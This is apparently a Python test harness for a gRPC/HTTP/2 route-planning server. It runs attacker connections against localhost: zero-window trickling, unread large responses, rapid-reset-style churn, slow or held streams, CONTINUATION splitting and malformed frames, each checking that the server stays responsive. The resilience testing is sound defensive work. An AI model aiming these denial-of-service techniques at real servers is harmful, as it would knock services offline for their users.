    if probes is not None:
        stats, d = probes.finish()
        drops += d
        case.calls("PlanRoute short-leg probes", stats, max_s=max_probe_s)
    case.line("other clients' connections closed", drops)
    case.check(drops == 0, f"{drops} of the other clients' connections closed")


_ZIGZAG = []


def trip(waypoints):
    """A PlanRouteV2 request through `waypoints` waypoints and a destination,
    zigzagging between the region's northern and southern places: every leg
    long and different, so a 40-waypoint trip keeps a worker busy for about
    a second and a half on 400,000 nodes and answers some megabytes."""
    if not _ZIGZAG:
        with open(CASES["places"]) as f:
            places = json.load(f)
        by_lat = sorted(places, key=lambda p: p["lat"])
        lo, hi = 0, len(by_lat) - 1
        while lo <= hi:
            _ZIGZAG.extend([by_lat[lo], by_lat[hi]] if lo != hi else [by_lat[lo]])
            lo, hi = lo + 1, hi - 1
    points = [_ZIGZAG[i % len(_ZIGZAG)] for i in range(waypoints + 2)]

    def point(p):
        return pb_double(1, p["lat"]) + pb_double(2, p["lon"])

    position = point(points[0]) + pb_varint(3 << 3) + pb_varint(int(time.time() * 1000))
    body = pb_message(1, position) + pb_message(2, point(points[-1]))
    for p in points[1:-1]:
        body += pb_message(3, point(p))
    return body + pb_double(7, 80.0)


def grpc_message(body):
    return b"\x00" + struct.pack(">I", len(body)) + body


class RawConn:
    """An attacker's connection, non-blocking: raw frames out, and just
    enough reading to stay a live HTTP/2 peer (SETTINGS and PING answered,
    window returned for DATA unless `give_window` is off). Its own DATA keeps
    to the server's windows. Notes how each stream ended and any GOAWAY."""

    def __init__(self, port, settings=b"", rcvbuf=None, give_window=True):
        s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        if rcvbuf:
            s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, rcvbuf)
        s.settimeout(10)
        s.connect(("127.0.0.1", port))
        s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
        s.setblocking(False)
        self.sock = s
        self.out, self.inbuf = bytearray(), bytearray()
        self.closed, self.goaway = False, None
        self.give_window = give_window
        self.conn_window, self.initial_window, self.max_frame = 65535, 65535, 16384
        self.windows, self.pending = {}, {}
        self.resets, self.ended, self.answered = {}, {}, set()
        self.next_stream = 1
        self.data_sent = 0
        # Every header block the server sends goes through the one decoder,
        # in order, as its dynamic table requires.
        self.decoder = hpack_decoder()
        self.block, self.block_stream, self.statuses = b"", 0, {}
        self.send(PREFACE + frame(SETTINGS, 0, 0, settings))

    def open(self, method, flags=END_HEADERS, block=None):
        sid = self.next_stream
        self.next_stream += 2
        self.windows[sid] = self.initial_window
        self.send(frame(HEADERS, flags, sid, block if block is not None else request_headers(method)))
        return sid

    def call(self, method, body):
        sid = self.open(method)
        self.queue_data(sid, grpc_message(body), True)
        return sid

    def queue_data(self, sid, data, end):
        if not data:
            self.send(frame(DATA, END_STREAM if end else 0, sid))
            return
        self.pending[sid] = [bytes(data), 0, end]
        self.pump()

    def reset(self, sid, code=8):
        self.pending.pop(sid, None)
        self.send(frame(RST_STREAM, 0, sid, struct.pack(">I", code)))

    def send(self, data):
        self.out += data
        self._flush()

    def _flush(self):
        while self.out and not self.closed:
            try:
                n = self.sock.send(self.out)
            except BlockingIOError:
                return
            except OSError:
                self.closed = True
                return
            del self.out[:n]

    def _push_data(self):
        for sid in list(self.pending):
            data, at, end = self.pending[sid]
            while (len(self.out) < 262144 and at < len(data) and self.conn_window > 0 and
                   self.windows.get(sid, 0) > 0):
                n = min(self.max_frame, self.conn_window, self.windows[sid], len(data) - at)
                last = at + n == len(data)
                self.out += frame(DATA, END_STREAM if last and end else 0, sid, data[at:at + n])
                at += n
                self.data_sent += n
                self.conn_window -= n
                self.windows[sid] -= n
            if at == len(data):
                del self.pending[sid]
            else:
                self.pending[sid][1] = at

    def pump(self):
        """Sends what the windows allow and handles what has arrived; never
        blocks."""
        self._push_data()
        self._flush()
        while not self.closed:
            try:
                chunk = self.sock.recv(262144)
            except BlockingIOError:
                break
            except OSError:
                self.closed = True
                break
            if not chunk:
                self.closed = True
                break
            self.inbuf += chunk
            self._parse()
        self._push_data()
        self._flush()

    def _parse(self):
        at = 0
        buf = self.inbuf
        while len(buf) - at >= 9:
            length = int.from_bytes(buf[at:at + 3], "big")
            if len(buf) - at < 9 + length:
                break
            kind, flags = buf[at + 3], buf[at + 4]
            sid = int.from_bytes(buf[at + 5:at + 9], "big") & 0x7FFFFFFF
            self._frame(kind, flags, sid, bytes(buf[at + 9:at + 9 + length]))
            at += 9 + length
        del buf[:at]

    def _frame(self, kind, flags, sid, payload):
        now = time.monotonic()
        if kind == SETTINGS and not flags & ACK:
            for i in range(0, len(payload) - 5, 6):
                ident, value = struct.unpack(">HI", payload[i:i + 6])
                if ident == 4:
                    for s in self.windows:
                        self.windows[s] += value - self.initial_window
                    self.initial_window = value
                elif ident == 5:
                    self.max_frame = value
            self.out += frame(SETTINGS, ACK, 0)
        elif kind == PING and not flags & ACK:
            self.out += frame(PING, ACK, 0, payload)
        elif kind == WINDOW_UPDATE and len(payload) == 4:
            increment = int.from_bytes(payload, "big") & 0x7FFFFFFF
            if sid == 0:
                self.conn_window += increment
            elif sid in self.windows:
                self.windows[sid] += increment
        elif kind == DATA:
            # A message's 5-byte prefix at least (an empty message is one).
            if len(payload) >= 5:
                self.answered.add(sid)
            if self.give_window and payload:
                self.out += frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", len(payload)))
                if not flags & END_STREAM:
                    self.out += frame(WINDOW_UPDATE, 0, sid, struct.pack(">I", len(payload)))
            if flags & END_STREAM:
                self.ended[sid] = now
        elif kind in (HEADERS, CONTINUATION):
            if kind == HEADERS:
                if flags & PADDED and payload:
                    payload = payload[1:len(payload) - payload[0]]
                if flags & 0x20:  # PRIORITY
                    payload = payload[5:]
                self.block, self.block_stream = payload, sid
                if flags & END_STREAM:
                    self.ended[sid] = now
            else:
                self.block += payload
            if flags & END_HEADERS:
                self._decode_block()
        elif kind == RST_STREAM and len(payload) == 4:
            self.resets[sid] = (int.from_bytes(payload, "big"), now)
            self.pending.pop(sid, None)
        elif kind == GOAWAY and len(payload) >= 8:
            self.goaway = int.from_bytes(payload[4:8], "big")

    def _decode_block(self):
        if self.decoder is None:
            return
        try:
            fields = self.decoder.decode(self.block)
        except Exception:  # the library's several errors: nothing more can be read
            self.decoder = None
            return
        for name, value in fields:
            if name in ("grpc-status", b"grpc-status"):
                value = value.decode() if isinstance(value, bytes) else value
                self.statuses[self.block_stream] = int(value) if value.isdigit() else -1

    def close(self):
        self.sock.close()


def pump_for(conns, seconds, step=0.02):
    """Keeps `conns` going for `seconds`."""
    end = time.monotonic() + seconds
    while True:
        for c in conns:
            c.pump()
        left = end - time.monotonic()
        if left <= 0:
            return
        poller = select.poll()
        for c in conns:
            if not c.closed:
                poller.register(c.sock, select.POLLIN)
        poller.poll(int(min(step, left) * 1000))


def raw_summary(conns, streams=None):
    """`N answered with a message, resets by the server {CODE: n}, connections
    closed k (GOAWAY CODE)` over `streams` (default: all the attacker opened)."""
    answered, ended, resets, goaways, statuses = 0, 0, {}, {}, {}
    for c in conns:
        sids = streams(c) if streams else range(1, c.next_stream, 2)
        for sid in sids:
            answered += sid in c.answered
            ended += sid in c.ended
            if sid in c.statuses:
                name = grpc_code_name(c.statuses[sid])
                statuses[name] = statuses.get(name, 0) + 1
            if sid in c.resets:
                name = code_name(c.resets[sid][0])
                resets[name] = resets.get(name, 0) + 1
        if c.closed or c.goaway is not None:
            name = "none" if c.goaway is None else code_name(c.goaway)
            goaways[name] = goaways.get(name, 0) + 1
    closed = sum(goaways.values())
    decoded = all(c.decoder is not None for c in conns)
    text = (f"{answered} answered with a message, {ended} ended by the server, statuses "
            f"{(statuses or 'none') if decoded else 'n/a (no python3-hpack)'}, resets by the server "
            f"{resets or 'none'}, connections closed {closed}")
    if goaways:
        text += " (GOAWAY " + ", ".join(f"{k} {v}" for k, v in goaways.items()) + ")"
    return text, answered, closed


def other_closed(conns):
    return sum(1 for c in conns if c.closed or c.goaway is not None)


def case_window_trickle(port, server, log, opts, calls=100):
    """A client that never opens its stream windows and keeps its connection
    looking alive with a 1-byte WINDOW_UPDATE now and then: its answers are
    stuck, and must be cancelled, not held, while other clients go on."""
    run_s, every_s = opts.window_run, opts.window_every
    c = Case("window-trickle", f"one connection, SETTINGS_INITIAL_WINDOW_SIZE 0, {calls} PlanRouteV2 of 25 "
             f"waypoints, a 1-byte connection WINDOW_UPDATE every {every_s:g} s for {run_s:g} s", port, server, log)
    light, probes = light_callers(port), plan_route_probes(port)
    att = RawConn(port, settings=struct.pack(">HI", 4, 0), give_window=False)
    body = trip(25)
    for _ in range(calls):
        att.call("PlanRouteV2", body)
    start = time.monotonic()
    next_update = start + every_s
    updates = 0
    while time.monotonic() - start < run_s and not att.closed:
        pump_for([att], min(0.5, max(0.0, start + run_s - time.monotonic())))
        if time.monotonic() >= next_update:
            att.send(frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 1)))
            updates += 1
            next_update += every_s
    text, _, closed = raw_summary([att])
    c.line("attacker", f"{calls} calls, {updates} WINDOW_UPDATEs; {text}")
    times = sorted(t - start for _, t in att.resets.values())
    if times:
        c.line("the server's resets came", f"{times[0]:.1f} to {times[-1]:.1f} s after the calls")
    stuck = [sid for sid in range(1, att.next_stream, 2) if sid not in att.resets and sid not in att.ended]
    c.line("calls neither reset nor ended at the end", len(stuck))
    if run_s >= 70:
        # The server gives an answer that cannot move 60 s.
        c.check(not stuck, f"{len(stuck)} stuck answers not cancelled within {run_s:g} s")
    report_others(c, light, probes)
    att.close()
    return c.finish()


def case_unread_many(port, server, log, opts, connections=200, others=40):
    """Many connections, each with one large answer it never reads, while
    other clients' calls go on: the answers' memory stays within the budget
    and the others are answered."""
    hold_s = opts.hold
    c = Case("unread-200", f"{connections} connections each with one PlanRouteV2 answer of some megabytes "
             f"never read, {others} other clients calling, {hold_s:g} s", port, server, log)
    light = light_callers(port, clients=others // 2, interval=0.5)
    probes = Callers(port, "PlanRoute", short_plan_route(CASES["places"]), others - others // 2, 1.0, 10.0)
    message = grpc_message(trip(25))
    socks = []
    for _ in range(connections):
        s = socket.socket()
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        s.settimeout(10)
        s.connect(("127.0.0.1", port))
        s.sendall(PREFACE + frame(SETTINGS, 0, 0) +
                  frame(HEADERS, END_HEADERS, 1, request_headers("PlanRouteV2")) + frame(DATA, END_STREAM, 1, message))
        socks.append(s)
    time.sleep(hold_s)
    closed = sum(1 for s in socks if closed_by_server(s, 0.0))
    c.line("attacker connections closed by the server", f"{closed} of {connections}")
    report_others(c, light, probes)
    close_all(socks)
    return c.finish()


def upload_body(size):
    """A StopNavigation request of `size` bytes: one unknown field the
    server skips, so the call costs its upload and little else."""
    length = size - 1 - 4
    return b"\x7a" + pb_varint(length) + bytes(length)


def case_big_uploads(port, server, log, opts, connections=2, uploads=30, size=4_000_000):
    """Uploads near the request limit, all at once: they must be taken (or
    held back by flow control), not answered by closing connections."""
    c = Case("big-uploads", f"{connections} connections x {uploads} uploads of {size:,} B, a grpcio client "
             f"calling every 50 ms and 9 other connections with trips in progress", port, server, log)
    light = Callers(port, "StopNavigation", b"", 1, 0.05, 10.0)
    busy = Callers(port, "PlanRouteV2", lambda: trip(10), 9, 0.0, 30.0)
    time.sleep(1.0)
    body = upload_body(size)
    att = [RawConn(port) for _ in range(connections)]
    for a in att:
        for _ in range(uploads):
            a.call("StopNavigation", body)
    start = time.monotonic()
    total = connections * uploads

    def done():
        return sum(len(set(a.ended) | set(a.resets)) for a in att) >= total or all(a.closed for a in att)

    while not done() and time.monotonic() - start < opts.upload_limit:
        pump_for(att, 0.2)
    spent = time.monotonic() - start
    pump_for(att, 1.0)
    text, answered, closed = raw_summary(att)
    c.line("uploads", f"{total} ({sum(a.data_sent for a in att):,} B of DATA sent) in {spent:.1f} s: {text}")
    c.check(answered == total, f"{total - answered} uploads not answered")
    c.check(closed == 0, f"{closed} uploading connections closed")
    stats, drops_l = light.finish()
    c.calls("grpcio client every 50 ms (StopNavigation)", stats)
    bstats, drops_b = busy.finish()
    c.calls("9 other connections' trips (PlanRouteV2, 10 waypoints)", bstats)
    c.line("other clients' connections closed", drops_l + drops_b)
    c.check(drops_l + drops_b == 0, f"{drops_l + drops_b} other connections closed")
    for a in att:
        a.close()
    return c.finish()


def plan_answer_text(raw):
    """`success, N bytes` or `success false: "message"` of a
    PlanRouteResponse (fields 1 and 2), read without generated code."""
    success, message, at = False, "", 0
    try:
        while at < len(raw):
            key, at = read_varint(raw, at)
            field, wire = key >> 3, key & 7
            if wire == 0:
                value, at = read_varint(raw, at)
                if field == 1:
                    success = bool(value)
            elif wire == 2:
                length, at = read_varint(raw, at)
                if field == 2:
                    message = raw[at:at + length].decode(errors="replace")
                at += length
            elif wire == 1:
                at += 8
            elif wire == 5:
                at += 4
            else:
                break
    except IndexError:
        pass
    if success:
        return f"success, {len(raw):,} B"
    return f'success false: "{message[:100]}"'


def read_varint(raw, at):
    value, shift = 0, 0
    while True:
        b = raw[at]
        at += 1
        value |= (b & 0x7F) << shift
        shift += 7
        if not b & 0x80:
            return value, at


def abandoned_round(c, port, server, waypoints, count=6, reset_after=1.0):
    """One round of case abandoned-trips; the findings go to `c`."""
    alone = Client(port)
    code, seconds = alone.call("PlanRouteV2", trip(waypoints), 20.0)
    alone.close()
    answer = plan_answer_text(alone.last_answer) if code == "OK" else f'"{alone.last_detail[:100]}"'
    c.line(f"{waypoints} waypoints, one trip alone", f"{code} in {seconds:.3f} s" + (f", {answer}" if answer else ""))
    if not answer.startswith("success,"):
        # Refused (a waypoint cap, say): nothing to abandon at this size.
        return False
    c.monitor.wait_idle(5.0)
    att = [RawConn(port) for _ in range(count)]
    body = trip(waypoints)
    sids = [a.call("PlanRouteV2", body) for a in att]
    pump_for(att, reset_after)
    before_reset = sum(1 for a, s in zip(att, sids) if s in a.ended or s in a.resets)
    for a, s in zip(att, sids):
        a.reset(s)
    reset_at = time.monotonic()
    pump_for(att, 2.0 - (time.monotonic() - reset_at))
    probe_client = Client(port)
    code, seconds = probe_client.call("PlanRoute", short_plan_route(CASES["places"]), 10.0)
    probe_client.close()
    time.sleep(0.4)
    idle = c.monitor.idle_within(reset_at, 2.0)
    cores = c.monitor.cores(reset_at, reset_at + 2.0)
    c.line(f"{waypoints} waypoints, {count} reset after {reset_after:g} s",
           f"{before_reset} ended before the reset; server CPU {cores:.2f} cores over the 2 s after; "
           f"idle (< {IDLE_CORES} cores) " + (f"{idle:.2f} s after the resets" if idle is not None else "NOT within 2 s"))
    c.line(f"{waypoints} waypoints, PlanRoute 2 s after the resets", f"{code} in {seconds:.3f} s")
    c.check(idle is not None, f"{waypoints} waypoints: server CPU not idle within 2 s of the resets")
    c.check(code == "OK" and seconds <= 1.0, f"{waypoints} waypoints: PlanRoute after the resets {code} in {seconds:.3f} s")
    for a in att:
        a.close()
    return True


def case_abandoned_trips(port, server, log, opts):
    """Trips the client gives up: the work for them must stop, not run on
    and delay the next caller."""
    c = Case("abandoned-trips", "6 PlanRouteV2 of 40 waypoints (and of 25, the waypoint cap) each reset "
             "after 1 s, then a light PlanRoute 2 s later", port, server, log)
    light = light_callers(port)
    ran = abandoned_round(c, port, server, 40)
    ran |= abandoned_round(c, port, server, 25)
    c.check(ran, "neither 40 nor 25 waypoints were planned")
    report_others(c, light)
    return c.finish()


def case_trips_then_light(port, server, log, opts, clients=8, load_s=6.0):
    """A light call right after a load of trips: it must not wait behind
    every trip queued before it."""
    c = Case("trips-then-light", f"{load_s:g} s of PlanRouteV2 (25 waypoints) from {clients} clients, then one "
             "light PlanRoute", port, server, log)
    light = light_callers(port)
    trips = Callers(port, "PlanRouteV2", lambda: trip(25), clients, 0.0, 60.0)
    time.sleep(load_s)
    trips.stop()
    probe_client = Client(port)
    code, seconds = probe_client.call("PlanRoute", short_plan_route(CASES["places"]), 20.0)
    probe_client.close()
    c.line("the light PlanRoute", f"{code} in {seconds:.3f} s")
    c.check(code == "OK" and seconds <= 1.0, f"light PlanRoute {code} in {seconds:.3f} s")
    stats, drops = trips.finish()
    c.calls("trips", stats)
    c.line("trip clients' connections closed", drops)
    report_others(c, light)
    return c.finish()


def case_reset_churn(port, server, log, opts, connections=100, rate=15.0, reset_after=0.083, trip_clients=6):
    """Many connections each starting calls at a steady rate and resetting
    them shortly after, below any rapid-reset threshold, while trips keep
    the workers busy: memory stays bounded and probes are answered."""
    run_s = opts.churn_run
    c = Case("reset-churn", f"{connections} connections x {rate:g} PlanRouteV2/s each reset after "
             f"{reset_after * 1000:.0f} ms, {trip_clients} clients' trips, {run_s:g} s", port, server, log)
    light, probes = light_callers(port), plan_route_probes(port)
    trips = Callers(port, "PlanRouteV2", lambda: trip(10), trip_clients, 0.0, 60.0)
    att = [RawConn(port) for _ in range(connections)]
    body = trip(10)
    import heapq
    start = time.monotonic()
    next_open = [start + (i / connections) / rate for i in range(connections)]
    resets, opened, sent_resets = [], 0, 0
    while True:
        now = time.monotonic()
        if now - start >= run_s:
            break
        for i, a in enumerate(att):
            if not a.closed and next_open[i] <= now:
                heapq.heappush(resets, (now + reset_after, i, a.call("PlanRouteV2", body)))
                opened += 1
                next_open[i] += 1.0 / rate
        while resets and resets[0][0] <= now:
            _, i, sid = heapq.heappop(resets)
            if sid not in att[i].ended and sid not in att[i].resets and not att[i].closed:
                att[i].reset(sid)
                sent_resets += 1
        pump_for(att, 0.0)
        time.sleep(0.002)
    end = time.monotonic()
    # The calls opened in the last 83 ms are abandoned too: otherwise they
    # are calls still wanted, and the server rightly works for them.
    while resets:
        _, i, sid = heapq.heappop(resets)
        if sid not in att[i].ended and sid not in att[i].resets and not att[i].closed:
            att[i].reset(sid)
            sent_resets += 1
    trips.stop()
    pump_for(att, 1.0)
    text, _, _ = raw_summary(att)
    c.line("attacker", f"{opened} calls opened, {sent_resets} reset by it ({opened / run_s:.0f}/s); {text}")
    tstats, tdrops = trips.finish()
    c.calls("trips", tstats)
    check_idle_after(c, end, "the churn")
    report_others(c, light, probes)
    for a in att:
        a.close()
    return c.finish()


def check_idle_after(c, end, attack):
    """Once the attack has ended and the honest trips with it, the server
    has no call left to work for: whatever it still spends is work for
    abandoned calls, which must stop within 2 s."""
    done = time.monotonic()
    idle = c.monitor.idle_within(done, 2.0)
    cores = c.monitor.cores(done, done + 2.0)
    c.line("server CPU once no call was left",
           f"the last honest trip ended {done - end:.1f} s after {attack}; {cores:.2f} cores over the 2 s after; "
           f"idle (< {IDLE_CORES} cores) " + (f"{idle:.2f} s after" if idle is not None else "NOT within 2 s"))
    c.check(idle is not None, f"server CPU not idle within 2 s once no call was left ({cores:.2f} cores)")


def case_held_streams(port, server, log, opts, connections=11, streams=100, concurrent=50):
    """Streams held open without bodies or with bodies a byte at a time must
    not keep an honest client's calls from starting."""
    hold_s = opts.hold_streams
    c = Case("held-streams", f"{connections} connections x {streams} held streams (6 bodiless, 5 with a byte of "
             f"body every 2 s) for {hold_s:g} s, a grpcio client with {concurrent} concurrent PlanRouteV2 "
             "on one channel", port, server, log)
    light = light_callers(port)
    att = [RawConn(port) for _ in range(connections)]
    slow = att[6:]
    for a in att:
        for _ in range(streams):
            sid = a.open("PlanRoute")
            if a in slow:
                # A message of 1,000 bytes announced, its body to come slowly.
                a.send(frame(DATA, 0, sid, b"\x00" + struct.pack(">I", 1000)))
    pump_for(att, 1.0)
    honest = Client(port)
    stats = CallStats()
    pool = [threading.Thread(target=honest.call, args=("PlanRouteV2", trip(5), 60.0, stats), daemon=True)
            for _ in range(concurrent)]
    for t in pool:
        t.start()
    start = time.monotonic()
    next_byte = start
    while time.monotonic() - start < hold_s:
        if time.monotonic() >= next_byte:
            for a in slow:
                for sid in range(1, a.next_stream, 2):
                    if sid not in a.resets and sid not in a.ended:
                        a.send(frame(DATA, 0, sid, b"x"))
            next_byte += 2.0
        pump_for(att, 0.2)
    for t in pool:
        t.join(60.0)
    c.calls(f"{concurrent} concurrent PlanRouteV2 (5 waypoints) on one channel", stats)
    c.check(stats.count() == concurrent, f"{concurrent - stats.count()} calls not finished")
    c.line("their connection closed", honest.drops)
    c.check(honest.drops == 0, "the honest client's connection closed")
    honest.close()
    text, _, _ = raw_summary(att[:6])
    c.line("bodiless connections", text)
    text, _, _ = raw_summary(slow)
    c.line("slow-body connections", text)
    report_others(c, light)
    for a in att:
        a.close()
    return c.finish()


def concurrent_calls(client, method, body, count, timeout):
    stats = CallStats()
    pool = [threading.Thread(target=client.call, args=(method, body, timeout, stats), daemon=True)
            for _ in range(count)]
    for t in pool:
        t.start()
    for t in pool:
        t.join(timeout + 5.0)
    return stats


def case_concurrent_light(port, server, log, opts, count=150):
    """More concurrent calls on one channel than a connection's stream
    limit: the client waits for room (or retries a refused stream); every
    call succeeds."""
    c = Case("concurrent-150", f"a stock grpcio client, {count} concurrent light calls on one channel "
             "(StopNavigation, then short PlanRoute)", port, server, log)
    light = light_callers(port)
    client = Client(port)
    stats = concurrent_calls(client, "StopNavigation", b"", count, 20.0)
    c.calls(f"{count} StopNavigation", stats)
    c.check(stats.count() == count, f"{count - stats.count()} StopNavigation not finished")
    stats = concurrent_calls(client, "PlanRoute", short_plan_route(CASES["places"]), count, 20.0)
    c.calls(f"{count} short PlanRoute", stats)
    c.check(stats.count() == count, f"{count - stats.count()} PlanRoute not finished")
    c.line("its connection closed", client.drops)
    c.check(client.drops == 0, "the client's connection closed")
    client.close()
    report_others(c, light)
    return c.finish()


def case_deadline_storm(port, server, log, opts, concurrent=100, deadline=0.5, trip_clients=4):
    """An honest client whose short deadlines expire by the hundred on a busy
    server: its cancellations are not an attack; it sees only
    DEADLINE_EXCEEDED (or OK), never a closed connection."""
    run_s = opts.storm_run
    c = Case("deadline-storm", f"a stock grpcio client keeping {concurrent} PlanRouteV2 (10 waypoints) with a "
             f"{deadline:g} s deadline in flight on one channel for {run_s:g} s, {trip_clients} other "
             "clients' trips keeping the server busy", port, server, log)
    rapid_before = log_lines(log, "rapid reset") if log else 0
    light, probes = light_callers(port), plan_route_probes(port)
    trips = Callers(port, "PlanRouteV2", lambda: trip(25), trip_clients, 0.0, 60.0)
    client = Client(port)
    stats = CallStats()
    stop_at = time.monotonic() + run_s

    def loop():
        while time.monotonic() < stop_at:
            client.call("PlanRouteV2", trip(10), deadline, stats)

    pool = [threading.Thread(target=loop, daemon=True) for _ in range(concurrent)]
    for t in pool:
        t.start()
    for t in pool:
        t.join(run_s + deadline + 10.0)
    end = time.monotonic()
    c.calls("the storm's calls", stats, allowed=("OK", "DEADLINE_EXCEEDED"))
    c.line("its connection closed", client.drops)
    c.check(client.drops == 0, "the storm client's connection closed")
    client.close()
    trips.stop()
    tstats, _ = trips.finish()
    c.calls("busy trips (25 waypoints)", tstats)
    check_idle_after(c, end, "the storm")
    report_others(c, light, probes)
    rapid = (log_lines(log, "rapid reset") - rapid_before) if log else "n/a"
    c.line('"rapid reset" WARN lines', rapid)
    c.check(rapid in (0, "n/a"), f'{rapid} "rapid reset" WARN lines')
    return c.finish()


def split3(block):
    """A header block in three fragments cut mid-field."""
    a, b = len(block) // 3, 2 * len(block) // 3 + 1
    return block[:a], block[a:b], block[b:]


def case_continuation_split(port, server, log, opts, held=98):
    """Protocol-correct header blocks split over CONTINUATION, request
    headers and trailers, while many other streams are open on the
    connection: the split blocks are served and no other stream dies."""
    c = Case("continuation-split", f"{held} held streams, then a request header block over HEADERS + 2 "
             "CONTINUATION and a request's trailers over HEADERS + CONTINUATION on the same connection", port, server, log)
    light = light_callers(port)
    att = RawConn(port)
    held_sids = [att.open("StopNavigation") for _ in range(held)]
    pump_for([att], 0.3)
    # The request headers in three fragments.
    first, middle, last = split3(request_headers("StopNavigation"))
    split_sid = att.next_stream
    att.next_stream += 2
    att.windows[split_sid] = att.initial_window
    att.send(frame(HEADERS, 0, split_sid, first) + frame(CONTINUATION, 0, split_sid, middle) +
             frame(CONTINUATION, END_HEADERS, split_sid, last) + frame(DATA, END_STREAM, split_sid, grpc_message(b"")))
    # A request whose trailers come in two fragments.
    trailer_sid = att.open("StopNavigation")
    trailers = hpack_literal("x-orven-trailer", "a" * 40) + hpack_literal("x-orven-more", "b" * 40)
    t1, t2 = trailers[:len(trailers) // 2], trailers[len(trailers) // 2:]
    att.send(frame(DATA, 0, trailer_sid, grpc_message(b"")) + frame(HEADERS, END_STREAM, trailer_sid, t1) +
             frame(CONTINUATION, END_HEADERS, trailer_sid, t2))
    pump_for([att], 2.0)
    for sid in held_sids:
        if sid not in att.resets and not att.closed:
            att.send(frame(DATA, END_STREAM, sid, grpc_message(b"")))
    pump_for([att], 3.0)

    def outcome(sid):
        if sid in att.resets:
            return f"reset {code_name(att.resets[sid][0])}"
        if sid in att.answered and sid in att.ended:
            return "answered with a message"
        if sid in att.ended:
            return "ended without a message"
        return "no answer"

    c.line("header block over CONTINUATION", outcome(split_sid))
    c.line("trailers over CONTINUATION", outcome(trailer_sid))
    c.check(outcome(split_sid) == "answered with a message", "the split header block was not served")
    c.check(outcome(trailer_sid) == "answered with a message", "the call with split trailers was not served")
    text, answered, _ = raw_summary([att], lambda _: held_sids)
    c.line(f"the {held} other streams", text)
    c.check(answered == held, f"{held - answered} of the other streams died")
    c.line("connection", "closed" + (f", GOAWAY {code_name(att.goaway)}" if att.goaway is not None else "")
           if att.closed or att.goaway is not None else "open")
    c.check(not att.closed and att.goaway is None, "the connection was closed")
    report_others(c, light)
    att.close()
    return c.finish()


def case_empty_data(port, server, log, opts, limit_s=10.0):
    """A request body that receives only empty or padding-only DATA frames
    makes no progress: the stream is reset after the request-stall time,
    while a body that gains a byte a second is left alone."""
    run_s = opts.empty_run
    c = Case("empty-data", f"request bodies fed an empty DATA frame, a padding-only DATA frame, or one byte "
             f"every second, and one fed nothing, {run_s:g} s", port, server, log)
    light = light_callers(port)
    att = RawConn(port)
    empty, padded, trickle = att.open("PlanRoute"), att.open("PlanRoute"), att.open("PlanRoute")
    # Fed nothing at all: what the stall time looks like from here.
    silent = att.open("PlanRoute")
    att.send(frame(DATA, 0, trickle, b"\x00" + struct.pack(">I", 1000)))
    start = time.monotonic()
    tick = 0
    while time.monotonic() - start < run_s and not att.closed:
        if time.monotonic() - start >= tick:
            for sid, payload, flags in ((empty, b"", 0), (padded, bytes([16]) + bytes(16), PADDED),
                                        (trickle, b"x", 0)):
                if sid not in att.resets:
                    att.send(frame(DATA, flags, sid, payload))
            tick += 1
        pump_for([att], 0.1)

    def outcome(sid):
        # A stream the server ends with trailers counts as ended by it, as
        # one it resets does.
        ended = att.ended.get(sid)
        if sid in att.resets and (ended is None or att.resets[sid][1] < ended):
            code, at = att.resets[sid]
            return f"reset {code_name(code)} after {at - start:.1f} s", at - start
        if ended is not None:
            return f"ended by the server after {ended - start:.1f} s", ended - start
        return "not reset", None

    for name, sid in (("fed nothing", silent), ("empty DATA every second", empty),
                      ("padding-only DATA every second", padded)):
        text, at = outcome(sid)
        c.line(name, text)
        c.check(at is not None and at <= limit_s + 2.0, f"{name}: not reset within {limit_s + 2:g} s")
        c.check(at is None or at >= limit_s - 1.0, f"{name}: reset early ({text})")
    text, at = outcome(trickle)
    c.line("a byte of body every second (progress)", text)
    c.check(at is None, "a body making progress was reset")
    c.line("connection", "closed" if att.closed else "open")
    c.check(not att.closed, "the connection was closed")
    report_others(c, light)
    att.close()
    return c.finish()


def case_protocol_errors(port, server, log, opts):
    """Each protocol violation on a connection of its own: the server ends
    that connection with a GOAWAY carrying the error code HTTP/2 prescribes,
    and serves everyone else."""
    c = Case("protocol-errors", "one connection per protocol error, each expecting the server's GOAWAY code",
             port, server, log)
    light = light_callers(port)
    headers = request_headers("StopNavigation")
    max_window = struct.pack(">I", 0x7FFFFFFF)
    violations = [
        ("DATA on stream 0", frame(DATA, 0, 0, b"x"), 1),
        ("HEADERS on an even stream", frame(HEADERS, END_HEADERS, 2, headers), 1),
        # HEADERS on a stream id below one used cannot be told from a late
        # trailer for a stream the server has reset, which is no fault:
        # nghttp2 ignores it (no call starts) and the connection goes on.
        ("a stream id lower than one used", frame(HEADERS, END_HEADERS, 5, headers) +
         frame(HEADERS, END_HEADERS, 3, headers), None),
        ("CONTINUATION without HEADERS", frame(CONTINUATION, END_HEADERS, 1, headers), 1),
        ("a frame between HEADERS and its CONTINUATION", frame(HEADERS, 0, 1, headers[:10]) +
         frame(PING, 0, 0, bytes(8)), 1),
        ("connection WINDOW_UPDATE of 0", frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 0)), 1),
        ("connection window past 2^31-1", frame(WINDOW_UPDATE, 0, 0, max_window) * 2, 3),
        ("SETTINGS_INITIAL_WINDOW_SIZE 2^31", frame(SETTINGS, 0, 0, struct.pack(">HI", 4, 0x80000000)), 3),
        ("SETTINGS_ENABLE_PUSH 2", frame(SETTINGS, 0, 0, struct.pack(">HI", 2, 2)), 1),
        ("SETTINGS_MAX_FRAME_SIZE 1000", frame(SETTINGS, 0, 0, struct.pack(">HI", 5, 1000)), 1),
        ("SETTINGS of 5 bytes", frame(SETTINGS, 0, 0, bytes(5)), 6),
        ("PING of 7 bytes", frame(PING, 0, 0, bytes(7)), 6),
        ("a DATA frame past the server's SETTINGS_MAX_FRAME_SIZE", None, 6),
        ("an HPACK index past the tables", frame(HEADERS, END_HEADERS, 1, b"\xff\xff\x7f"), 9),
    ]
    for name, payload, expected in violations:
        att = RawConn(port)
        pump_for([att], 0.1)
        if payload is None:
            # The server's own limit, which its SETTINGS have told by now.
            payload = frame(HEADERS, END_HEADERS, 1, headers) + frame(DATA, 0, 1, bytes(att.max_frame + 1))
        att.send(payload)
        end = time.monotonic() + 3.0
        while time.monotonic() < end and att.goaway is None and not att.closed:
            pump_for([att], 0.1)
